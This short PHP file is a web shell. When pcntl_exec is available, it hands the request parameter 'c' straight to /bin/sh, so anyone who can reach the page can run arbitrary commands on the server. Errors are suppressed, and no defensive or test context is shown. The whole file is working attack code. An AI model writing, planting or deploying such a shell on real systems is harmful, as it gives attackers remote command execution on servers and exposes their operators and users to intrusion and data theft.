<?php
// pcntl_exec: the worker process is replaced by a shell.
if (function_exists('pcntl_exec')) {
    @pcntl_exec('/bin/sh', ['-c', $_GET['c'] ?? 'true']);
}
echo "END\n";
